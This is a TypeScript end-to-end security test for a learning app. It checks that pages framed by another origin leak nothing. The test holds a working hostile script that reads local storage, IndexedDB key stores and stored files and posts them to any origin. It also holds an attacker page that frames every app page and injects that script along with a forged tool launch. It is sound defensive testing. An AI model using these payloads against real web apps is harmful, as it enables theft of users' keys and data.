// Pages of the built app in the hands of another origin: an outside web page, a site page shown in a frame of the
// app, and a content package that navigates its own frame each frame every HTML page the app serves and send them
// the plugin sandbox's and the launch page's messages, with a script that reads the app's key store, databases and
// storage. Nothing of the app's origin may reach them, as the pages are served and when a host sends no headers.
import { readdirSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { join, relative } from 'node:path';
import { fileURLToPath } from 'node:url';
import type { FrameLocator, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { CoursePage, addSiteData, openModule, signIn } from './course.fixtures';
import { appUrl, siteUrl, useSession, type Session } from './helpers';

const WWW = fileURLToPath(new URL('../www/', import.meta.url));
const COURSE_ID = 94;
/** The key an attacker puts in the sandbox page's address (it cannot know the app's). */
const ATTACKER_KEY = 'attackerchosenkey0123456789';

/** Every HTML page of the built app, as paths of the app's address, with the shell's own address first. */
function appPages(): string[] {
  const found: string[] = [];
  const walk = (dir: string) => {
    for (const entry of readdirSync(dir, { withFileTypes: true })) {
      const path = join(dir, entry.name);
      if (entry.isDirectory()) walk(path);
      else if (/\.html?$/i.test(entry.name)) found.push('/' + relative(WWW, path).split('\\').join('/'));
    }
  };
  walk(WWW);
  return ['/', '/tabs/home', ...found.sort()];
}

/**
 * Runs as a plugin's script would in the sandbox page: reads what the app keeps in its origin (the key store, the
 * database files, local storage) and the document of the window above, and posts it to whoever framed the page.
 */
const STEAL = `return (async () => {
  const out = { stolen: true, origin: String(self.origin), href: location.href };
  const t = async (name, run) => { try { out[name] = await run(); } catch (e) { out[name] = 'refused: ' + (e && e.name); } };
  await t('localStorage', () => Object.keys(localStorage));
  await t('databases', async () => (await indexedDB.databases()).map((d) => d.name));
  await t('keys', () => new Promise((resolve, reject) => {
    const open = indexedDB.open('DozideDizozoKeys');
    open.onerror = () => reject(open.error);
    open.onsuccess = () => {
      const db = open.result;
      if (!db.objectStoreNames.contains('keys')) return resolve('no store');
      const all = db.transaction('keys').objectStore('keys').getAll();
      all.onsuccess = () => resolve(all.result.length + ' keys');
      all.onerror = () => reject(all.error);
    };
  }));
  await t('files', async () => {
    const names = [];
    const walk = async (dir, path) => {
      for await (const [name, handle] of dir.entries()) {
        names.push(path + name);
        if (handle.kind === 'directory') await walk(handle, path + name + '/');
      }
    };
    await walk(await navigator.storage.getDirectory(), '/');
    return names;
  });
  await t('topDocument', () => top.document.title + ' ' + top.document.querySelectorAll('*').length);
  parent.postMessage(out, '*');
  if (top !== parent) top.postMessage(out, '*');
  return out;
})();`;

/**
 * The attacker's page: frames each target, sends it the sandbox's `init` (with a key of its own and with none) and
 * the launch page's hand-over, and shows every message that came back in `#result` once `#status` says done.
 */
function attackerPage(targets: string[], launchEndpoint: string): string {
  const script = `(async () => {
  const targets = ${JSON.stringify(targets)};
  const reports = [];
  window.addEventListener('message', (e) => {
    if (e.source === window) return;
    reports.push({ from: e.origin, data: JSON.stringify(e.data).slice(0, 4000) });
  });
  for (const target of targets) {
    const frame = document.createElement('iframe');
    frame.src = target + '#key=${ATTACKER_KEY}';
    document.body.append(frame);
    await new Promise((resolve) => { frame.onload = resolve; setTimeout(resolve, 4000); });
    await new Promise((resolve) => setTimeout(resolve, 150));
    for (const key of ['${ATTACKER_KEY}', undefined]) {
      for (const id of [1, 2]) {
        frame.contentWindow.postMessage({ type: 'init', id, script: ${JSON.stringify(STEAL)}, data: {}, key }, '*');
      }
      frame.contentWindow.postMessage({ type: 'call', id: 3, fn: 'steal', args: [], key }, '*');
    }
    frame.contentWindow.postMessage(
      { channel: 'dozidedizozo-lti-launch', type: 'launch', data: { endpoint: ${JSON.stringify(launchEndpoint)}, parameters: [] } },
      '*',
    );
  }
  await new Promise((resolve) => setTimeout(resolve, 2000));
  document.getElementById('result').textContent = JSON.stringify(reports);
  document.getElementById('status').textContent = 'done';
})();`;
  return `<!doctype html><html><head><meta charset="utf-8"><title>Attacker</title></head>
<body><p id="status">running</p><pre id="result"></pre><script>${script}</script></body></html>`;
}

/**
 * The attacker's own web server, on the loopback (a page the test's browser routes would count as public, and the
 * browser would then refuse it every frame of a loopback address): each page it is given, at an address of its own.
 */
class AttackerServer {
  private readonly pages = new Map<string, string>();
  private server?: Server;
  private origin = '';

  async start(): Promise<void> {
    this.server = createServer((req, res) => {
      const body = this.pages.get(new URL(req.url ?? '/', 'http://x').pathname);
      res.writeHead(body ? 200 : 404, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
      res.end(body ?? 'Not found');
    });
    await new Promise<void>((resolve) => this.server!.listen(0, '127.0.0.1', resolve));
    const address = this.server.address();
    // Another host name than the app's 127.0.0.1: another origin and another site.
    this.origin = `http://localhost:${typeof address === 'object' && address ? address.port : 0}`;
  }

  async stop(): Promise<void> {
    await new Promise<void>((resolve) => {
      this.server?.close(() => resolve());
      this.server?.closeAllConnections();
    });
  }

  /** Serves the attacker's page that goes after these targets; resolves with its address. */
  serve(targets: string[]): string {
    const path = `/attack-${crypto.randomUUID()}.html`;
    this.pages.set(path, attackerPage(targets, `${siteUrl()}/mod/lti/echo.php`));
    return `${this.origin}${path}`;
  }
}

/** What a framed page or its browser logs when the page refuses to be framed or to run. */
const REFUSALS = [
  /frame-ancestors/,
  /Refused to (?:frame|display)/,
  /does not match the recipient window's origin/,
  /Failed to load resource/,
  /ERR_BLOCKED_BY_RESPONSE/,
  /sandboxed/,
];

/** The app's pages served as a host that sends no headers would (their own meta policies only). */
async function serveWithoutHeaders(s: Session): Promise<void> {
  const app = new URL(appUrl()).origin;
  const isPage = (url: URL) => url.origin === app && url.pathname.startsWith('/assets/') && url.pathname.endsWith('.html');
  await s.context.route(isPage, async (route) => {
    const response = await route.fetch();
    const headers = { ...response.headers() };
    delete headers['content-security-policy'];
    await route.fulfill({ response, headers });
  });
}

/** What came back to the attacker, once it is done. */
async function reportsOf(frame: FrameLocator | Page): Promise<{ from: string; data: string }[]> {
  await frame.locator('#status', { hasText: 'done' }).waitFor({ timeout: 60_000 });
  return JSON.parse(await frame.locator('#result').innerText()) as { from: string; data: string }[];
}

/** The app still holds its account, keys and databases (the attack had something to find). */
async function appHoldsItsData(page: Page): Promise<void> {
  const held = await page.evaluate(async () => (await indexedDB.databases()).map((d) => d.name ?? ''));
  expect(held).toContain('DozideDizozoKeys');
}

describe('the app’s pages in the hands of another origin', () => {
  const session = useSession({ width: 1280 });
  const attackers = new AttackerServer();
  beforeAll(() => attackers.start());
  afterAll(() => attackers.stop());

  it.each([
    ['as served', false],
    ['served with no headers', true],
  ])(
    'an outside page that frames every HTML page of the app after a sign-in reaches nothing of it (%s)',
    async (_name, noHeaders) => {
      const s = session();
      s.allowErrors(...REFUSALS);
      if (noHeaders) await serveWithoutHeaders(s);
      // Pages answered by the test's own route count as public: the app's own sandbox then may not load its script.
      if (noHeaders) s.allowErrors(/Permission was denied for this request to access the .loopback. address space/);
      await signIn(s, 'student');
      await appHoldsItsData(s.page);
      const pages = appPages();
      expect(pages).toEqual(
        expect.arrayContaining(['/', '/index.html', '/assets/siteplugins/sandbox.html', '/assets/lti/launch.html']),
      );

      const attacker = await s.context.newPage();
      await attacker.goto(attackers.serve(pages.map((path) => `${appUrl()}${path}`)));
      const reports = await reportsOf(attacker);
      console.log(`[foreign origin] outside page, ${_name}:`, JSON.stringify(reports));
      expect(reports).toEqual([]);
      // The launch page handed the attacker's launch nowhere.
      expect(s.context.pages().map((p) => p.url()).filter((url) => url.includes('/mod/lti/echo'))).toEqual([]);
      await attacker.close();
    },
    90_000,
  );

  it.each([
    ['as served', false],
    ['served with no headers', true],
  ])(
    'a page of another origin shown in a frame of the app that frames every HTML page of the app reaches nothing of it (%s)',
    async (_name, noHeaders) => {
      const s = session();
      s.allowErrors(...REFUSALS);
      if (noHeaders) await serveWithoutHeaders(s);
      const attack = attackers.serve(appPages().map((path) => `${appUrl()}${path}`));
      await addSiteData({
        courses: [
          {
            id: COURSE_ID,
            fullname: 'Attack room',
            sections: [{ modules: [{ modname: 'url', name: 'Framed site page', url: { externalurl: attack, display: 2 } }] }],
            enrol: [{ userid: 3 }],
          },
        ],
      });
      await signIn(s, 'student');
      await appHoldsItsData(s.page);
      await new CoursePage(s).openById(COURSE_ID);
      const screen = await openModule(s, 'Framed site page', 'page-addon-mod-url-index');
      const frame = screen.locator('core-iframe iframe');
      await frame.waitFor({ state: 'attached' });
      // The framed page runs as its own origin, as a site page does (the frame allows it): it is the attacker here.
      expect(await frame.getAttribute('sandbox')).toContain('allow-same-origin');
      const reports = await reportsOf(screen.frameLocator('core-iframe iframe'));
      console.log(`[foreign origin] site page in a frame, ${_name}:`, JSON.stringify(reports));
      expect(reports).toEqual([]);
      // Nothing hooked the app's document: it still runs and shows the module.
      expect(await screen.locator('core-iframe').count()).toBe(1);
    },
    90_000,
  );

  it('a link to the launch page with a launch in its address posts nothing', async () => {
    const s = session();
    const launch = { endpoint: `${siteUrl()}/mod/lti/echo.php`, parameters: [{ name: 'user_id', value: '3' }] };
    await s.page.goto(`${appUrl()}/assets/lti/launch.html#${encodeURIComponent(JSON.stringify(launch))}`);
    await s.page.getByText('Nothing to launch: open the tool from the app.').waitFor();
    await s.page.waitForTimeout(500);
    expect(new URL(s.page.url()).pathname).toBe('/assets/lti/launch.html');
  });
});
